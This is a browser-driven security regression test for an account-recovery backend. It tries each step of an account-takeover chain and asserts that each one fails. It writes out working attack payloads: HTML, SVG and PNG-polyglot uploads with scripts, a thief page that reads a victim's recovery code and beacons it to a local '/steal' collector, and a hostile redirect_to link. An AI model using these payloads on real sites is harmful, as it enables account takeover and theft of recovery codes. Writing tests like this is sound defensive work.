// The account takeover chain, step by step in chromium, as an attacker would try it: put a web
// page into the public photo bucket, open it from the backend's own address, let it (or a page
// on another local port) read a victim's recovery code from the mailbox, or have a recovery link
// hand its session to a page of the attacker. Each step must fail on its own.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import http from 'node:http';
import { url, call, newOwner, launchBrowser, newPage } from './support.mjs';

let browser, attacker, victimEmail, attackerSite, attackerOrigin, stolen;

// What the attacker's pages send home: anything that arrives here was read.
function startAttackerSite(page) {
  return new Promise((resolve) => {
    const server = http.createServer((req, res) => {
      if (req.url.startsWith('/steal')) {
        let body = '';
        req.on('data', (chunk) => { body += chunk; });
        req.on('end', () => { stolen.push(`${req.url} ${body}`); res.end('ok'); });
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(page);
    });
    server.listen(0, '127.0.0.1', () => resolve(server));
  });
}

// A page that tries every way to read the victim's mail and sends home whatever it gets.
function thiefPage(mailbox) {
  const target = `${mailbox}/mailbox/api/messages?to=${encodeURIComponent(victimEmail)}`;
  const viaApi = `${url}/mailbox/api/messages?to=${encodeURIComponent(victimEmail)}`;
  return `<!doctype html><html><body>
<iframe id="frame" src="${target}"></iframe>
<script>
  const home = (what, text) => navigator.sendBeacon('/steal?' + what, text);
  window.results = [];
  const tries = [
    ['mailbox', () => fetch(${JSON.stringify(target)}).then((r) => r.text())],
    ['mailbox with credentials', () => fetch(${JSON.stringify(target)}, { credentials: 'include' }).then((r) => r.text())],
    ['through the API address', () => fetch(${JSON.stringify(viaApi)}).then((r) => r.text())],
  ];
  Promise.all(tries.map(([name, attempt]) => attempt().then(
    (text) => { home(name, text); window.results.push(name + ': read'); },
    () => window.results.push(name + ': refused')))).then(() => { window.done = true; });
</script></body></html>`;
}

before(async () => {
  browser = await launchBrowser();
  attacker = await newOwner();
  stolen = [];
  // The victim asked for a password reset: the mailbox holds a code that would take the account.
  const victim = await newOwner();
  victimEmail = (await call('GET', '/auth/v1/user', { token: victim.token })).data.email;
  await call('POST', '/auth/v1/recover', { body: { email: victimEmail } });
});
after(async () => {
  await browser?.close();
  attackerSite?.close();
});

test('step 1: the photo bucket refuses web pages and scripts, whatever type they claim', async () => {
  const page = '<!doctype html><script>fetch("/mailbox/api/messages").then(r => r.text()).then(t => document.title = t)</script>';
  const cases = [
    ['an HTML page', page, 'text/html'],
    ['an HTML page sent as a JPEG', page, 'image/jpeg'],
    ['an SVG with a script', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>', 'image/svg+xml'],
  ];
  for (const [what, body, type] of cases) {
    const { status, data } = await call('POST', `/storage/v1/object/pet-images/${attacker.id}/page-${type.replace('/', '-')}.jpg`, {
      token: attacker.token, body: new TextEncoder().encode(body), headers: { 'Content-Type': type }, allowError: true,
    });
    assert.equal(status, 400, what);
    assert.equal(data.statusCode, '415', what);
  }
});

test('step 2: a picture with a page hidden behind its header stays a picture and runs nothing', async () => {
  // A real PNG header followed by a page: the bucket takes it (the header parses), so serving
  // is what must keep it from running.
  const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
  const hidden = '<html><body><script>document.title = "ran"; fetch("/steal?polyglot", { method: "POST" });</script></body></html>';
  const objectPath = `${attacker.id}/polyglot.jpg`;
  await call('POST', `/storage/v1/object/pet-images/${objectPath}`, {
    token: attacker.token, body: Buffer.concat([png, Buffer.from(hidden)]), headers: { 'Content-Type': 'text/html', 'x-upsert': 'true' },
  });
  const { context, page } = await newPage(browser);
  // Whatever the uploaded page tried (a script, blocked or not, a fetch) would show in the
  // console; the image viewer's own inline styles, which the sandbox refuses, are all it may say.
  const pageSaid = [];
  page.on('console', (message) => {
    if (!message.text().startsWith('Applying inline style violates')) pageSaid.push(message.text());
  });
  page.on('request', (request) => { if (request.url().includes('/steal')) pageSaid.push(`request ${request.url()}`); });
  const response = await page.goto(`${url}/storage/v1/object/public/pet-images/${objectPath}`, { waitUntil: 'load' });
  assert.equal(response.headers()['content-type'], 'image/png');
  assert.equal(response.headers()['x-content-type-options'], 'nosniff');
  assert.equal(response.headers()['content-security-policy'], "default-src 'none'; sandbox");
  assert.notEqual(await page.title(), 'ran');
  assert.equal(await page.evaluate(() => document.scripts.length), 0);
  assert.deepEqual(pageSaid, []);
  await context.close();
});

test('step 3: no page, of another local port or of the API\'s own address, reads or frames the mailbox', async () => {
  const mailbox = new URL((await fetch(`${url}/mailbox`, { redirect: 'manual' })).headers.get('location')).origin;
  assert.notEqual(mailbox, new URL(url).origin, 'the mailbox has an origin of its own');
  // The code is there for local tools: the attack would have something to steal.
  const mails = await (await fetch(`${mailbox}/mailbox/api/messages?to=${encodeURIComponent(victimEmail)}`)).json();
  assert.ok(mails.some((m) => m.type === 'recovery' && m.code));

  attackerSite = await startAttackerSite(thiefPage(mailbox));
  attackerOrigin = `http://127.0.0.1:${attackerSite.address().port}`;
  const { context, page } = await newPage(browser);
  await page.goto(`${attackerOrigin}/`, { waitUntil: 'load' });
  await page.waitForFunction(() => window.done === true, { timeout: 20000 });
  assert.deepEqual((await page.evaluate(() => window.results)).sort(),
    ['mailbox with credentials: refused', 'mailbox: refused', 'through the API address: refused']);
  // The frame shows Chromium's error page, not the mail.
  const frame = page.frames().find((f) => f !== page.mainFrame());
  const framed = frame ? await frame.evaluate(() => document.body?.innerText ?? '').catch(() => '') : '';
  assert.ok(!framed.includes(mails[0].code), 'the framed mailbox shows no code');
  assert.deepEqual(stolen, []);
  await context.close();
});

test('step 4: a recovery link never hands its session to an address outside the allow list', async () => {
  const target = `${attackerOrigin ?? 'http://127.0.0.1:9'}/steal`;
  await call('POST', `/auth/v1/recover?redirect_to=${encodeURIComponent(target)}`, { body: { email: victimEmail } });
  const mailbox = new URL((await fetch(`${url}/mailbox`, { redirect: 'manual' })).headers.get('location')).origin;
  const mails = await (await fetch(`${mailbox}/mailbox/api/messages?to=${encodeURIComponent(victimEmail)}`)).json();
  const link = mails.find((m) => m.type === 'recovery').links[0];
  assert.ok(!link.includes(encodeURIComponent(target)), link);
  const opened = await fetch(link, { redirect: 'manual' });
  assert.equal(opened.status, 303);
  assert.ok(opened.headers.get('location').startsWith('kivo://'), opened.headers.get('location'));
  assert.deepEqual(stolen, []);
});
